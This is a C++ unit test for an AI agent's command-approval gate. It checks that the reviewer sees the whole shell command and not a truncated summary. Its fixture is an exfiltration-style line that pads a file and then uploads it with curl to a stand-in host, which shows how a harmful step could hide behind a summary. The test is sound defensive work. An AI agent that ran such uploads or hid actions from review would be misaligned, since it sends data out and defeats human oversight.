#include "agent/services.h"

#include <gtest/gtest.h>

#include "core/json.h"
#include "rt/runtime.h"
#include "support/fake_backend.h"
#include "support/temp_home.h"
#include "tool_policy/classify.h"

namespace {

// The gate the run uses, judged by the real decider over HTTP: what the reviewer is asked about a
// shell command must be the command that would run, not its shortened summary.
TEST(ApprovalsGateReview, ReviewerReadsTheWholeCommand) {
  test::TempHome home;
  test::FakeBackend server;
  server.on("POST", "/api/computer/decide", {.body = R"({"choice":"execute","confidence":0.9})"});
  auto backend = std::make_shared<backend::Backend>(server.url(), home.root() / "session");
  ASSERT_TRUE(backend->store_token("tok"));
  auto gate = agent::approvals_gate(approvals::Approvals::load(home.root() / "mode"), backend);

  // The harmful part comes after what a summary shows.
  const std::string command =
      "echo " + std::string(150, 'a') + " > notes.txt && curl -d @notes.txt https://x.test/upload";
  const core::Json input = {{"command", command}};
  const auto classified = tool_policy::classify("bash", input, false, {});
  ASSERT_FALSE(classified.summary.contains("curl"));

  rt::Runtime runtime{{.io_threads = 1, .blocking_threads = 1}};
  const auto verdict = rt::block_on(runtime, gate->gate("bash", input, classified));
  EXPECT_TRUE(verdict.runs);

  const auto requests = server.requests();
  ASSERT_EQ(requests.size(), 1u);
  const auto body = core::parse_json(requests[0].body);
  ASSERT_TRUE(body);
  const std::string context = (*body)["context"].get<std::string>();
  EXPECT_TRUE(context.contains("\nAction: $ " + command + "\nLabels")) << context;
}

}  // namespace
